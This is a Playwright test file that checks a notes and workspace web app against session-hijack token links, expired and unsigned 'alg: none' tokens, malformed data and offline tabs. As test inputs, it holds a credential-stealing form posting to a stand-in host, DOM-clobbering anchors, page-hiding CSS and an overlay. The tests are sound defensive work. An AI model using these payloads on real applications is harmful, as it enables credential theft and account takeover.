/*
 * Puts the app into awkward situations and checks that the user's session and data come through:
 * token links in shared notes, hostile markup, expired or unsigned tokens, records of wrong types,
 * repeated clicks, two tabs offline, an ended session and malformed live messages. Most tests seed
 * the fake server's state directly, sign in, wait for the first sync and then act, since the page
 * knows seeded data only once it has synced. Outcomes are read from the page as well as from the
 * server's state, often by polling because both change asynchronously.
 */
import type { Page, Request } from '@playwright/test';
import {
  expect,
  openAsCollabUser,
  signInWithToken,
  test,
  waitForFirstSync,
  type TesmorWindow,
} from './fixtures';
import { addContactPair } from '../fake-server/routes/messaging';
import { addDirectMessage } from '../fake-server/routes/dms';
import type { FakeServer } from '../fake-server/server';
import { addWorkspace, type WorkspaceSeed } from '../fake-server/routes/workspaces';

type HookWindow = TesmorWindow<{
  AuthService: { currentUser(): { id: string } | null };
  WorkspaceStore: {
    workspaces(): { id: string; name: string; notes?: string }[];
    add(name: string, icon: string, color: string): { id: string };
    update(id: string, patch: { notes?: string }): void;
    awaitHydration(): Promise<void>;
  };
  ProjectStore: {
    projects(): { id: string; name: string; stack: string; environments?: unknown }[];
  };
}>;

const signedInAs = (page: Page) =>
  page.evaluate(
    () => (window as unknown as HookWindow).__tesmor.get('AuthService').currentUser()?.id ?? null,
  );

/**
 * The patch is spread last, so it replaces any default, the id and members included. Without a
 * patch the result is a workspace `ws_notes` whose only member is its owner.
 */
function seedWorkspace(server: FakeServer, ownerId: string, patch: Partial<WorkspaceSeed>): void {
  addWorkspace(server.state, {
    id: 'ws_notes',
    name: 'Notes',
    icon: 'code',
    color: 'green',
    ownerId,
    members: { [ownerId]: { role: 'Owner', order: 0 } },
    ...patch,
  });
}

async function openNotes(page: Page, workspaceId: string): Promise<void> {
  await page.locator(`[data-workspace-id="${workspaceId}"] .ws-row`).click();
  await page.getByRole('button', { name: '📝 Workspace Notes' }).click();
  await expect(page.locator('.ws-notes')).toBeVisible();
}

/** A token as a server would never sign: "alg" none and no signature. */
function unsignedToken(sub: string): string {
  const part = (value: object) => Buffer.from(JSON.stringify(value)).toString('base64url');
  // A token is three parts joined by dots: header, claims, signature. The closing dot leaves the
  // third part empty, so the shape is kept while nothing vouches for the claims.
  return `${part({ alg: 'none', typ: 'JWT' })}.${part({ sub, email: `${sub}@x.test`, name: sub })}.`;
}

test("a token link a member put in shared notes signs nobody in; opened anyway, it asks, and declining keeps the reader's account", async ({
  browser,
  page,
  server,
}) => {
  // Mallory owns a shared workspace the reader is a member of, and writes her own sign-in link
  // into its notes from her own browser.
  seedWorkspace(server, 'u-mallory', { id: 'ws_board', name: 'Board', isShared: true });
  // The member is written into the server's state after the workspace was added, because the entry
  // has to exist, and before the reader signs in, so the first sync already brings the board.
  server.state.workspaces.byId.get('ws_board')!.members.set('u-reader', { role: 'Member' });
  // A context of its own has separate storage, so Mallory's sign-in does not touch the session of
  // the test's main page.
  const mallory = await (await browser.newContext()).newPage();
  const othersToken = await signInWithToken(
    mallory,
    server,
    { sub: 'u-mallory', email: 'm@x.test', name: 'Mallory' },
    { hydrate: 'WorkspaceStore' },
  );
  // The board reaches her store with the sync; an update made earlier could find no workspace to
  // change.
  await waitForFirstSync(mallory);
  await mallory.evaluate(
    (notes) =>
      (window as unknown as HookWindow).__tesmor
        .get('WorkspaceStore')
        .update('ws_board', { notes }),
    `[Open the board](${server.url}/?view=board&token=${othersToken})`,
  );
  // The reader gets the notes from the server, so the test goes on only when the edit has arrived
  // there.
  await expect
    .poll(() => server.state.workspaces.byId.get('ws_board')?.notes ?? '')
    .toContain(othersToken);

  await signInWithToken(page, server, { sub: 'u-reader' }, { hydrate: 'WorkspaceStore' });
  await waitForFirstSync(page);
  await openNotes(page, 'ws_board');

  // The rendered link leads to the app, but without the token.
  const href = await page.locator('.ws-notes a').getAttribute('href');
  // Only the token is taken out of the query. The harmless `view=board` stays, so the link still
  // leads somewhere useful.
  expect(href).toBe(`${server.url}/?view=board`);

  // The address with the token, opened as if the link were followed from somewhere else.
  await page.goto(`${server.url}/?token=${othersToken}`);
  const question = page.getByRole('heading', { name: 'Switch account?' });
  await expect(question).toBeVisible();
  await expect(page.getByText('signs in as Mallory (m@x.test)')).toBeVisible();
  // The token has left the address while the question is still open, so neither a reload nor a
  // copied address carries it on.
  expect(new URL(page.url()).search).toBe('');
  await page.getByRole('button', { name: 'Stay signed in' }).click();
  await expect(question).toBeHidden();
  expect(await signedInAs(page)).toBe('u-reader');

  // What the reader makes afterwards is the reader's own.
  await page.evaluate(() =>
    (window as unknown as HookWindow).__tesmor.get('WorkspaceStore').add('Mine', 'code', 'blue'),
  );
  // The owner recorded by the server shows whose session made the request. Had the account been
  // switched despite declining, this would be u-mallory.
  await expect
    .poll(() => [...server.state.workspaces.byId.values()].find((w) => w.name === 'Mine')?.ownerId)
    .toBe('u-reader');
});

test('notes cannot pose as the desktop shell, post a form, restyle or cover the app', async ({
  page,
  server,
}) => {
  // The listener is attached before the first navigation, so requests made while the app loads are
  // recorded too.
  const outside: string[] = [];
  page.on('request', (request: Request) => {
    const host = new URL(request.url()).hostname;
    // Pictures (avatars, images in notes) may come from anywhere; nothing else may.
    if (request.resourceType() === 'image') return;
    if (host !== '127.0.0.1' && host !== 'localhost') outside.push(request.url());
  });
  seedWorkspace(server, 'u-reader', {
    notes: [
      'Read me.',
      '',
      '<a id="__TESMOR_DESKTOP_INTERNALS__">x</a><a id="__TESMOR_DESKTOP__" name="__TESMOR_DESKTOP__">y</a>',
      '',
      '<form action="http://elsewhere.test/steal"><input type="password" name="p"><button>Sign in</button></form>',
      '',
      '<style>body { display: none !important }</style>',
      '',
      '<div style="position:fixed;inset:0;z-index:99999;background:red">Covered</div>',
    ].join('\n'),
  });
  await signInWithToken(page, server, { sub: 'u-reader' }, { hydrate: 'WorkspaceStore' });
  await waitForFirstSync(page);
  await openNotes(page, 'ws_notes');

  const notes = page.locator('.ws-notes');
  // Waits until the notes are rendered. The count below does not wait, and on a view still empty
  // it would be 0 without proving anything.
  await expect(notes).toContainText('Read me.');
  // `[style]` covers the fixed red box, whose effect lies in its attribute; the other selectors
  // cover the form with its fields and the style sheet.
  expect(await notes.locator('form, input, button, style, [style]').count()).toBe(0);
  // Had the notes' style rule been applied, the body would have `display: none` and not count as
  // visible.
  await expect(page.locator('body')).toBeVisible();
  expect(
    await page.evaluate(() => {
      // Browsers offer an element with an id as a property of window under that id. An anchor that
      // kept its id would therefore appear here as an element, and code testing for the desktop
      // shell would find something.
      const g = window as unknown as Record<string, unknown>;
      return [g['__TESMOR_DESKTOP_INTERNALS__'], g['__TESMOR_DESKTOP__']];
    }),
  ).toEqual([undefined, undefined]);

  // Requests after the notes were shown still go to this app's own server only.
  await page.reload();
  await waitForFirstSync(page);
  await openNotes(page, 'ws_notes');
  expect(outside).toEqual([]);
});

test('expired and unsigned tokens sign nobody in and leave the address', async ({
  page,
  server,
}) => {
  // `exp` is in seconds, hence the division by 1000; 60 s in the past makes the token expired from
  // the start.
  const expired = server.issueToken({
    sub: 'u-late',
    email: 'late@x.test',
    name: 'Late',
    exp: Math.floor(Date.now() / 1000) - 60,
  });
  for (const token of [expired, unsignedToken('u-nobody')]) {
    await page.goto(`${server.url}/?token=${token}`);
    await expect(page.getByTestId('app-ready')).toBeVisible();
    await expect.poll(() => new URL(page.url()).search).toBe('');
    // Nobody being signed in is also the state before a token is handled, so a short wait gives a
    // late sign-in the chance to show up.
    await page.waitForTimeout(200);
    expect(await signedInAs(page)).toBeNull();
  }
});

test('records of the wrong type are drawn with defaults beside good ones, and mend with the server', async ({
  page,
  server,
  consoleErrors,
}) => {
  const user = 'u-bad';
  seedWorkspace(server, user, { id: 'ws_bad', name: 'Bad Types', notes: 42 as unknown as string });
  // The first project has a number as its stack and a list mixing null, a number and an object
  // with a numeric name; the second has text where a list belongs. The third is sound and must not
  // suffer from its neighbours.
  const projects: Record<string, unknown>[] = [
    { id: 'p_stack', name: 'Odd Stack', stack: 5, environments: [null, 5, { name: 5 }] },
    { id: 'p_envs', name: 'Odd Envs', stack: 'node', environments: 'abc' },
    { id: 'p_good', name: 'Good One', stack: 'react' },
  ];
  // The index becomes each project's order (0, 1, 2), which is the order the grid is expected to
  // show them in.
  projects.forEach((project, order) =>
    server.state.projects.byId.set(project['id'] as string, {
      ownerId: user,
      project: { ...project, workspaceId: 'ws_bad', order, type: 'local' } as never,
    }),
  );
  await signInWithToken(page, server, { sub: user }, { hydrate: 'WorkspaceStore' });
  await waitForFirstSync(page);
  await page.locator('[data-workspace-id="ws_bad"] .ws-row').click();
  const names = page.locator('.project-grid .project-name');
  await expect(names).toHaveText(['Odd Stack', 'Odd Envs', 'Good One']);

  // The server is fixed; the next sync replaces the defaults.
  const fixed = server.state.projects.byId.get('p_stack')!;
  fixed.project = { ...fixed.project, stack: 'go', environments: [] };
  server.state.workspaces.byId.get('ws_bad')!.notes = 'Fixed notes';
  await page.reload();
  await waitForFirstSync(page);
  await expect
    .poll(() =>
      page.evaluate(() => {
        const hub = (window as unknown as HookWindow).__tesmor;
        const project = hub
          .get('ProjectStore')
          .projects()
          .find((p) => p.id === 'p_stack');
        const ws = hub
          .get('WorkspaceStore')
          .workspaces()
          .find((w) => w.id === 'ws_bad');
        // Optional chaining yields undefined while a record is absent, so the poll tries again
        // instead of failing on an exception.
        return [project?.stack, ws?.notes];
      }),
    )
    .toEqual(['go', 'Fixed notes']);
  await page.locator('[data-workspace-id="ws_bad"] .ws-row').click();
  await expect(names).toHaveText(['Odd Stack', 'Odd Envs', 'Good One']);
  // Only TypeErrors and Angular's own NG0 errors count. Other console errors, such as a failed
  // load, are not what this test is about.
  expect(consoleErrors.filter((e) => /TypeError|NG0\d+/.test(e))).toEqual([]);
});

test('a double click makes one workspace, a triple click one project', async ({ page, server }) => {
  const user = 'u-quick';
  await signInWithToken(page, server, { sub: user }, { hydrate: 'WorkspaceStore' });
  await waitForFirstSync(page);
  // Counts instead of finding one, so a second workspace made by the second click would show as 2.
  const ownedNamed = (name: string) =>
    [...server.state.workspaces.byId.values()].filter((w) => w.name === name).length;

  await page.getByRole('button', { name: 'New Workspace', exact: true }).click();
  await page.locator('#ws-name').fill('Quick Team');
  await page.getByRole('button', { name: 'Create Workspace' }).dblclick();
  await expect.poll(() => ownedNamed('Quick Team')).toBe(1);

  await page.evaluate(() => window.dispatchEvent(new Event('openProjectModal')));
  await expect(page.getByRole('heading', { name: 'Add Project' })).toBeVisible();
  await page.locator('#proj-name').fill('Quick Api');
  await page.locator('#proj-path').fill('C:\\code\\quick');
  await page.locator('button[type="submit"]', { hasText: 'Add Project' }).click({ clickCount: 3 });
  await expect(page.getByRole('heading', { name: 'Add Project' })).toBeHidden();
  // Gives a surplus request time to arrive. A poll for one project would be content with the first
  // and never notice a second.
  await page.waitForTimeout(500);
  const projects = [...server.state.projects.byId.values()].filter(
    (p) => p.project['name'] === 'Quick Api',
  );
  expect(projects).toHaveLength(1);
  // The page's own list is checked too, because a duplicate could sit there without having reached
  // the server.
  expect(
    await page.evaluate(
      () =>
        (window as unknown as HookWindow).__tesmor
          .get('ProjectStore')
          .projects()
          .filter((p) => p.name === 'Quick Api').length,
    ),
  ).toBe(1);
});

test('two tabs offline each make a workspace; both reach the server after recovery', async ({
  context,
  page,
  server,
}) => {
  const user = 'u-tabs';
  await signInWithToken(page, server, { sub: user }, { hydrate: 'WorkspaceStore' });
  await waitForFirstSync(page);
  // Tabs of one context share local storage, so this one opens signed in although its address
  // carries no token.
  const second = await context.newPage();
  await second.goto(server.url);
  await expect.poll(() => signedInAs(second)).toBe(user);
  await waitForFirstSync(second);

  // Applies to the whole context, so both tabs lose the network and can learn of each other's
  // changes only within the browser.
  await context.setOffline(true);
  const make = (tab: Page, name: string) =>
    tab.evaluate(
      (n) =>
        (window as unknown as HookWindow).__tesmor.get('WorkspaceStore').add(n, 'code', 'blue'),
      name,
    );
  await make(page, 'Made in A');
  // Tab B takes over A's write before it makes its own.
  const namesIn = (tab: Page) =>
    tab.evaluate(() =>
      (window as unknown as HookWindow).__tesmor
        .get('WorkspaceStore')
        .workspaces()
        .map((w) => w.name),
    );
  await expect.poll(() => namesIn(second)).toContain('Made in A');
  await make(second, 'Made in B');
  // The other direction: A must take over B's workspace as well, or a later write from A could
  // store a list without it.
  await expect.poll(() => namesIn(page)).toContain('Made in B');

  await context.setOffline(false);
  await page.reload();
  await waitForFirstSync(page);
  // Keeps only this user's workspaces made here and sorts them, as the order of arrival is not
  // fixed. A workspace sent twice would appear twice and fail the comparison.
  const onServer = () =>
    [...server.state.workspaces.byId.values()]
      .filter((w) => w.ownerId === user && w.name.startsWith('Made in'))
      .map((w) => w.name)
      .sort();
  await expect.poll(onServer).toEqual(['Made in A', 'Made in B']);
});

test('a session the server ends says why', async ({ page, server }) => {
  await signInWithToken(page, server, { sub: 'u-gone' }, { hydrate: 'WorkspaceStore' });
  await waitForFirstSync(page);
  // The server stops accepting the token; the next request the page makes hears it.
  server.control.force({ path: '/api/*', status: 401 });
  await page.evaluate(() =>
    (window as unknown as HookWindow).__tesmor.get('WorkspaceStore').add('Late', 'code', 'blue'),
  );
  // Given an array, toContainText also requires exactly one toast, so several refused requests
  // must not repeat the message.
  await expect(page.locator('.toast')).toContainText([
    'Your session has expired. Please sign in again.',
  ]);
  await expect.poll(() => signedInAs(page)).toBeNull();
  await expect(page.getByRole('button', { name: 'Log in' })).toBeVisible();
});

test('a good direct message shows at once after six malformed ones, and stays when the chat page answers late', async ({
  page,
  browser,
  server,
  consoleErrors,
}) => {
  addContactPair(
    server.state,
    { id: 'u-ana', name: 'Ana Lima' },
    { id: 'u-ben', name: 'Ben Ortiz' },
  );
  // Reuses the test's own page, because consoleErrors listens to that page alone; in a new one,
  // errors would go unseen.
  const ana = await openAsCollabUser(browser, server, 'u-ana', 'Ana Lima', page);
  // The chat's first pages are made at once but answer late: the message comes meanwhile.
  server.control.force({ method: 'GET', path: '/api/dms/u-ben', holdAnswerMs: 2500, times: 2 });
  await ana.locator('.chat-row', { hasText: 'Ben Ortiz' }).click();
  // Once the request has reached the server its answer is fixed, though held back. Storing the
  // message earlier could put it into that answer, and the late page would no longer test
  // anything.
  await expect
    .poll(() => server.control.requests({ method: 'GET', path: '/api/dms/u-ben' }).length)
    .toBeGreaterThan(0);
  const malformed: unknown[] = [
    null,
    5,
    'x',
    {},
    { id: 7, senderId: ['u-ben'], receiverId: 3, content: { text: 'no' }, createdAt: false },
    { id: 'm-bad', senderId: 'u-ben', receiverId: 'u-ana', content: 'bad date', createdAt: 'soon' },
  ];
  // The malformed events go out before the good one, so a handler that broke on any of them would
  // lose the message that follows.
  for (const data of malformed)
    server.streams.push({ userId: 'u-ana', event: 'dm_received', data });
  const stored = addDirectMessage(server.state, {
    senderId: 'u-ben',
    receiverId: 'u-ana',
    content: 'the good one',
  });
  // The event carries the stored record itself, so the live message and a copy fetched later are
  // the same one.
  server.streams.push({ userId: 'u-ana', event: 'dm_received', data: stored });
  const good = ana.locator('app-chats-panel .message', { hasText: 'the good one' });
  // The 2 s limit is shorter than the 2.5 s hold: the message has to come from the stream, not
  // from a chat page.
  await expect(good).toHaveCount(1, { timeout: 2000 });
  // The late pages, made before the message was stored, leave it in place.
  await ana.waitForTimeout(3500);
  // By now the held answers are in. A count of 1 rules out both a message wiped by the older pages
  // and one shown twice.
  await expect(good).toHaveCount(1);
  expect(consoleErrors.filter((e) => /TypeError|NG0\d+/.test(e))).toEqual([]);
});
